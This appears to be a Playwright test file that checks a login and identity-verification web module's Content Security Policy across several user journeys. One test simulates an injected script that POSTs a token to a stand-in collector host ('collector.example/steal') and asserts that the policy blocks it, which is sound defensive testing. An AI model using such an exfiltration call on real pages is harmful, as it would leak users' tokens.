// The content security policy in force: every journey walked on the dev server under its policy and on the
// built module, served as a host's web view serves it (the files of dist/ at the origin's root, relative
// URLs, the self-test's own build copied beside them as a debug build of the host has it), with no
// violation; and a script that got into the page cannot reach an address outside the policy.
import { execFile } from "node:child_process";
import { existsSync, mkdtempSync, readFileSync, rmSync } from "node:fs";
import { createServer, request as httpRequest, type Server } from "node:http";
import { connect } from "node:net";
import { tmpdir } from "node:os";
import { extname, join, normalize, sep } from "node:path";
import { promisify } from "node:util";
import type { Frame, Page } from "@playwright/test";
import { DEV_ENV_FILE, parseEnvText } from "../config/settings.mjs";
import { solveCaptchaByKeys } from "./captchaHelpers";
import { expect, test } from "./fixtures";
import {
  hostRecord,
  latestSms,
  openLoginPage,
  resetSandbox,
  type SandboxMerchant,
  seededMerchants,
} from "./helpers";
import { confirmView, expectPictures, signInUnverified, verifyView } from "./identityHelpers";
import { DEV_HOST, DEVHOST_PORT, SANDBOX } from "./ports";

const PHONE = "请输入手机号";
const CODE = "请输入短信验证码";
const PASSWORD = "请输入密码(8-16位字母与数字组成)";
const NEW_PHONE = "13712345679";
const NEW_PASSWORD = "NewPassw0rd8";
// The host's uploaded pictures come over https; the test routes this address to the sandbox's samples.
const PICTURES = "https://pictures.qiv.test";
/**
 * FRONT and BACK must equal the addresses that the picture journey's onSelectMediaImage builds:
 * isFront true gives id-front.png, any other value id-back.png.
 */
const FRONT = `${PICTURES}/__sandbox/samples/id-front.png`;
const BACK = `${PICTURES}/__sandbox/samples/id-back.png`;

// ---- watching the policy

const POLICY_LINE = /Content Security Policy|Content security policy blocked|securitypolicyviolation/i;

/** Every violation in any frame of the page, as the browser and the module log it. */
async function watchViolations(page: Page): Promise<string[]> {
  // This array is returned while still empty and the listener keeps pushing into it, so a caller
  // has to hold on to this reference and read it at the end of the test.
  const seen: string[] = [];
  page.on("console", (message) => {
    // One violation can add several lines: the browser's own report, the module's "Content
    // security policy blocked" line and the init script's line below all match the pattern. Tests
    // should therefore compare with an empty list or filter first, not count entries.
    if (POLICY_LINE.test(message.text())) seen.push(message.text());
  });
  // Ahead of the page's own scripts, so a violation before the module runs (an inline style) counts too.
  await page.addInitScript(() => {
    // Init scripts run in each frame on each navigation, so the module's iframe and the agreement
    // documents get this listener too. It reports through console.error, which brings the event
    // back to the console listener above.
    document.addEventListener("securitypolicyviolation", (event) => {
      console.error(`securitypolicyviolation ${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
  return seen;
}

/**
 * An empty violation list proves nothing if the document has no policy, so this reads the meta tag
 * of the given frame and checks that it starts from 'none'.
 */
async function expectPolicyInForce(frame: Frame): Promise<void> {
  const policy = await frame.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(policy).toContain("default-src 'none'");
  // The bare prefix covers 'unsafe-inline', 'unsafe-eval' and 'unsafe-hashes' alike, in whichever
  // directive they appear.
  expect(policy).not.toContain("unsafe-");
}

// ---- the built module, served as a web view serves it

const run = promisify(execFile);
let built: string[] | null = null;
let builtServer: Server | null = null;

/** The module's build and the self-test's, each in a folder of its own. */
async function buildModule(): Promise<string[]> {
  const outDir = mkdtempSync(join(tmpdir(), "qiv-csp-"));
  const checkDir = mkdtempSync(join(tmpdir(), "qiv-csp-check-"));
  const env = {
    ...process.env,
    ...parseEnvText(readFileSync(DEV_ENV_FILE, "utf8")),
    QIV_APP_ENV: "dev",
    QIV_BASE_URL_DEV: `${SANDBOX}/dev/`,
    QIV_BASE_URL_QA: `${SANDBOX}/qa/`,
    QIV_BASE_URL_UAT: `${SANDBOX}/uat/`,
    QIV_BASE_URL_PRO: `${SANDBOX}/pro/`,
  };
  await run("node", ["scripts/build.mjs", "--outDir", outDir], { env });
  await run("node", ["scripts/build.mjs", "--host-check", "--outDir", checkDir], { env });
  return [outDir, checkDir];
}

/**
 * Decides who answers a request. The group is optional, so "/" matches as well as "/index.html";
 * "/static/" alone does not, since .+ needs at least one more character, and "/devhost/" goes on
 * to the dev server.
 */
const MODULE_PATHS = /^\/(?:index\.html|host-check\.html|static\/.+|assets\/.+)?$/;
const TYPES: Record<string, string> = {
  ".html": "text/html; charset=utf-8",
  ".js": "text/javascript",
  ".css": "text/css",
  ".png": "image/png",
  ".webp": "image/webp",
  ".svg": "image/svg+xml",
};
// Inside this worker's block of ports (see ports.ts), clear of the ones its other servers take.
const BUILT_PORT = DEVHOST_PORT + 5;
const BUILT_HOST = `http://127.0.0.1:${BUILT_PORT}`;
const upstream = new URL(DEV_HOST);

/**
 * The built files at the origin's root, as the web view serves them, from the first folder that has each;
 * everything else (the dev host page around the module, and its update socket) from the dev server, so the
 * host plays its part as ever.
 */
async function serveBuilt(outDirs: string[]): Promise<Server> {
  const server = createServer((req, res) => {
    const path = new URL(req.url ?? "/", BUILT_HOST).pathname;
    if (MODULE_PATHS.test(path)) {
      const relative = path === "/" ? "index.html" : decodeURIComponent(path);
      const file = outDirs
        .map((dir) => normalize(join(dir, relative)))
        .find((candidate, i) => candidate.startsWith(outDirs[i] + sep) && existsSync(candidate));
      if (!file) return void res.writeHead(404).end();
      res.writeHead(200, { "content-type": TYPES[extname(file)] ?? "application/octet-stream" });
      return void res.end(readFileSync(file));
    }
    const forward = httpRequest(
      {
        host: upstream.hostname,
        port: upstream.port,
        path: req.url,
        method: req.method,
        headers: { ...req.headers, host: upstream.host },
      },
      (answer) => {
        res.writeHead(answer.statusCode ?? 502, answer.headers);
        answer.pipe(res);
      },
    );
    forward.on("error", () => res.writeHead(502).end());
    req.pipe(forward);
  });
  server.on("upgrade", (req, socket, head) => {
    const to = connect(Number(upstream.port), upstream.hostname, () => {
      const lines = [`${req.method} ${req.url} HTTP/1.1`];
      for (let i = 0; i < req.rawHeaders.length; i += 2) {
        const name = req.rawHeaders[i];
        lines.push(`${name}: ${name.toLowerCase() === "host" ? upstream.host : req.rawHeaders[i + 1]}`);
      }
      to.write(`${lines.join("\r\n")}\r\n\r\n`);
      to.write(head);
      socket.pipe(to);
      to.pipe(socket);
    });
    for (const end of [socket, to])
      end.on("error", () => {
        socket.destroy();
        to.destroy();
      });
  });
  await new Promise<void>((resolve) => server.listen(BUILT_PORT, "127.0.0.1", () => resolve()));
  return server;
}

// ---- the journeys

let merchants: { verified: SandboxMerchant; unverified: SandboxMerchant };

/**
 * Locators are looked up at each use, so one set goes on working after the module changes page.
 * The password selector leaves out pages marked aria-hidden itself, because a CSS locator, unlike
 * getByRole, also finds fields of hidden pages.
 */
function rows(frame: Frame) {
  return {
    phone: frame.getByRole("textbox", { name: PHONE }),
    code: frame.getByRole("textbox", { name: CODE }),
    passwords: frame.locator(`.qiv-page:not([aria-hidden]) input[aria-label='${PASSWORD}']`),
    codeLabel: frame.getByRole("button", { name: /立即获取|重新获取/ }),
    agree: frame.getByRole("checkbox", { name: "同意用户协议和隐私协议" }),
    button: (name: string | RegExp) => frame.getByRole("button", { name }),
  };
}

/**
 * Order counts: the click opens the captcha, solving it lets the label go disabled, and only then
 * is the sandbox asked for the message. Read sooner, the latest SMS could be missing or an older
 * one.
 */
async function getCode(page: Page, frame: Frame, phone: string): Promise<string> {
  const r = rows(frame);
  await solveCaptchaByKeys(page, frame, () => r.codeLabel.click());
  await expect(r.codeLabel).toHaveAttribute("aria-disabled", "true");
  return (await latestSms(phone)).code;
}

/**
 * The whole list must equal this single entry, so a second native page opened on the way fails as
 * surely as none at all.
 */
const mainContainerOpened = (page: Page) =>
  expect
    .poll(async () => (await hostRecord(page)).nativePages.map((p) => p.name))
    .toEqual(["QivViewController"]);

/**
 * Works on a form that is already partly filled, as after registration or a reset: the phone is
 * cleared before typing, and the agreement is clicked only when unchecked, since a second click
 * would clear it.
 */
async function passwordLogin(frame: Frame, phone: string, password: string): Promise<void> {
  const r = rows(frame);
  await r.phone.fill("");
  await r.phone.pressSequentially(phone);
  await r.passwords.first().fill(password);
  if (!(await r.agree.isChecked())) await r.agree.click();
  await r.button("登 录").click();
}

/**
 * Keys become test names, and each journey runs once per server. A journey starts from its own
 * launch and waits for a visible end state, so one that stalls halfway can't pass as free of
 * violations. The merchants are read when a journey runs, since beforeAll fills them after this
 * table is made.
 */
const JOURNEYS: Record<string, (page: Page) => Promise<void>> = {
  "Android consent, the environment choice and the password login": async (page) => {
    const frame = await openLoginPage(page, { platform: "android" });
    await expectPolicyInForce(frame);
    await passwordLogin(frame, merchants.verified.phone, merchants.verified.password);
    await mainContainerOpened(page);
  },
  "the SMS login with the captcha": async (page) => {
    const frame = await openLoginPage(page);
    await rows(frame).button("短信验证登录").click();
    const r = rows(frame);
    await r.phone.pressSequentially(merchants.verified.phone);
    await r.code.pressSequentially(await getCode(page, frame, merchants.verified.phone));
    await r.agree.click();
    await r.button(/登\s+录/).click();
    await mainContainerOpened(page);
  },
  "registration, then the new merchant's login": async (page) => {
    const frame = await openLoginPage(page);
    await rows(frame).button("注册").click();
    const r = rows(frame);
    // The login page has a phone field with the same label, so the registration page's own button
    // is awaited before typing.
    await expect(r.button(/确\s+定/)).toBeVisible();
    await r.phone.pressSequentially(NEW_PHONE);
    await r.code.pressSequentially(await getCode(page, frame, NEW_PHONE));
    await r.passwords.nth(0).pressSequentially(NEW_PASSWORD);
    await r.passwords.nth(1).pressSequentially(NEW_PASSWORD);
    await r.agree.click();
    await r.button(/确\s+定/).click();
    await expect(r.button("登 录")).toBeVisible();
    // The new account has no verified identity yet, so this login ends on the verification page
    // and not in the main container.
    await passwordLogin(frame, NEW_PHONE, NEW_PASSWORD);
    await expect(verifyView(frame).heading).toBeVisible();
  },
  "the forgotten password and its reset": async (page) => {
    const frame = await openLoginPage(page);
    await rows(frame).button("忘记密码").click();
    const r = rows(frame);
    await expect(r.button("确定修改")).toBeVisible();
    await r.phone.pressSequentially(merchants.verified.phone);
    await r.code.fill(await getCode(page, frame, merchants.verified.phone));
    await r.button("确定修改").click();
    await expect(r.button("下一步")).toBeVisible();
    await r.passwords.nth(0).pressSequentially(NEW_PASSWORD);
    await r.passwords.nth(1).pressSequentially(NEW_PASSWORD);
    await r.button("下一步").click();
    await expect(r.button("登 录")).toBeVisible();
    // Logging in with the new password shows that the reset took effect, beyond the page having
    // moved on.
    await passwordLogin(frame, merchants.verified.phone, NEW_PASSWORD);
    await mainContainerOpened(page);
  },
  "both ID pictures, the OCR, the confirmation and the submission": async (page) => {
    const verify = await signInUnverified(page, false);
    await expectPolicyInForce(verify.frame);
    // Runs in the host page, not in the module's frame, and must come before the clicks that ask
    // for a picture. The reply carries an https address, so the policy judges the pictures as it
    // would a real host's.
    await page.evaluate((base) => {
      window.qivDevHost!.autoReply.onSelectMediaImage = (asked) => ({
        hasError: false,
        front: asked.isFront === true,
        data: { url: `${base}/__sandbox/samples/id-${asked.isFront === true ? "front" : "back"}.png` },
      });
    }, PICTURES);
    await verify.portrait.click();
    await verify.emblem.click();
    await expectPictures(verify, FRONT, BACK);
    await verify.next.click();
    const confirm = confirmView(verify.frame);
    await expect(confirm.heading).toBeVisible();
    // A filled name shows that the recognised data has arrived before the form is completed and
    // sent.
    await expect(confirm.name).not.toHaveValue("");
    await confirm.email.pressSequentially("lin@mail.example");
    await confirm.submit.click();
    await mainContainerOpened(page);
  },
  "the agreement pages": async (page) => {
    const frame = await openLoginPage(page);
    for (const [link, title, uri] of [
      ["《用户协议》", "用户协议", "/assets/service_agreement.html"],
      ["《隐私协议》", "隐私协议", "/assets/privacy_agreement.html"],
    ]) {
      await frame.getByRole("button", { name: link }).click();
      await expect(frame.getByRole("heading", { name: title })).toBeVisible();
      // Looked up again on each poll, because the iframe is attached some time after the click;
      // until then the result is undefined and the poll repeats. The name hides the global
      // document, hence window.document inside the evaluated function.
      const document = () => frame.childFrames().find((f) => new URL(f.url()).pathname === uri);
      await expect
        .poll(() => document()?.evaluate(() => window.document.documentElement.dataset.scriptRan))
        .toBe("1");
      await frame.getByRole("button", { name: "返回" }).click();
      await expect(rows(frame).phone).toBeVisible();
    }
  },
};

/** A script in the page tries a foreign address and the sandbox outside the base URLs; both are refused. */
async function injectedScriptIsStopped(page: Page, seen: string[]): Promise<void> {
  const frame = await openLoginPage(page);
  await expectPolicyInForce(frame);
  const outcome = await frame.evaluate(async (sandbox) => {
    const violations: string[] = [];
    document.addEventListener("securitypolicyviolation", (e) => violations.push(e.blockedURI));
    // Any HTTP answer, even an error status, counts as "reached". A plain network failure also
    // rejects with a TypeError, so "refused" alone doesn't prove the policy acted; the recorded
    // violations do.
    const attempt = (url: string) =>
      fetch(url, { method: "POST", body: "token=abc" }).then(
        () => "reached",
        (error: unknown) => (error instanceof TypeError ? "refused" : String(error)),
      );
    // One after the other, so the violations come in the same order as the addresses. The second
    // address shares its origin with the base URLs given to the build, so its refusal shows that
    // the policy goes by path as well.
    const results = [
      await attempt("https://collector.example/steal?token=abc"),
      await attempt(`${sandbox}/__sandbox/accounts`),
    ];
    // The events are queued behind the refusals; wait for both.
    while (violations.length < 2) await new Promise((resolve) => requestAnimationFrame(resolve));
    return { results, violations };
  }, SANDBOX);
  expect(outcome.results).toEqual(["refused", "refused"]);
  expect(outcome.violations).toEqual([
    "https://collector.example/steal?token=abc",
    `${SANDBOX}/__sandbox/accounts`,
  ]);
  // The module's own log names the directive and the origin, never the query.
  await expect
    .poll(() => seen.filter((line) => line.startsWith("Content security policy blocked")))
    .toEqual([
      "Content security policy blocked connect-src: https://collector.example",
      `Content security policy blocked connect-src: ${SANDBOX}`,
    ]);
}

test.beforeAll(async () => {
  merchants = await seededMerchants();
});

for (const where of ["the dev server", "the built module"] as const) {
  test.describe(`on ${where}`, () => {
    // One build per worker, and these tests one after another in it.
    if (where === "the built module") {
      // Overrides a parallel setting from the configuration, which could spread these tests over
      // several workers, each making its own build.
      test.describe.configure({ mode: "default" });
      test.use({ baseURL: BUILT_HOST });
    }
    let seen: string[] = [];
    let expectViolations = false;

    test.beforeEach(async ({ page }) => {
      test.setTimeout(60_000);
      await resetSandbox();
      // Must come before the test opens a page, because an init script takes effect only from the
      // next navigation.
      seen = await watchViolations(page);
      expectViolations = false;
      await page.route(`${PICTURES}/**`, async (route) => {
        // Only the origin is exchanged: the path /__sandbox/samples/id-front.png is fetched from
        // the sandbox, while the page still believes it loaded the https address.
        const response = await route.fetch({ url: `${SANDBOX}${new URL(route.request().url()).pathname}` });
        await route.fulfill({ response });
      });
      if (where === "the built module") {
        // Both assignments run once per worker; the directory must exist first, since the server
        // reads from it. The build's time counts against the first test, which the 60 seconds
        // above allow for.
        built ??= await buildModule();
        builtServer ??= await serveBuilt(built);
      }
    });

    test.afterEach(() => {
      if (!expectViolations) expect(seen).toEqual([]);
    });

    for (const [name, journey] of Object.entries(JOURNEYS)) {
      test(`${name}: no violation`, async ({ page }) => {
        await journey(page);
      });
    }

    test("a script injected into the page cannot reach an address outside the policy", async ({ page }) => {
      // Set in the test itself, after beforeEach has put it back to false, so the exemption from
      // the empty-list check lasts for this test alone.
      expectViolations = true;
      await injectedScriptIsStopped(page, seen);
    });

    test("the host self-test sees the bridge under the policy", async ({ page }) => {
      await page.goto("/devhost/?check=host&platform=android");
      const frame = page.frameLocator("#qiv-app");
      await expect(frame.getByRole("heading", { name: "QivHost self-test" })).toBeVisible();
      // A frame locator can't evaluate code, so the real Frame is fetched as well, once the
      // heading shows that the self-test page has loaded.
      const check = await (await page.locator("#qiv-app").elementHandle())!.contentFrame();
      await expectPolicyInForce(check!);
      // Until the self-test publishes its rows, and this row among them, the value is undefined
      // and the poll goes on, for up to 15 seconds.
      await expect
        .poll(
          async () =>
            (await check!.evaluate(() => window.qivHostCheck?.rows ?? [])).find(
              (row) => row.name === "Capacitor bridge under the content policy",
            )?.result,
          { timeout: 15_000 },
        )
        .toBe("pass");
    });
  });
}

test.afterAll(async () => {
  if (builtServer) await new Promise((resolve) => builtServer!.close(resolve));
  builtServer = null;
  for (const dir of built ?? []) rmSync(dir, { recursive: true, force: true });
  built = null;
});
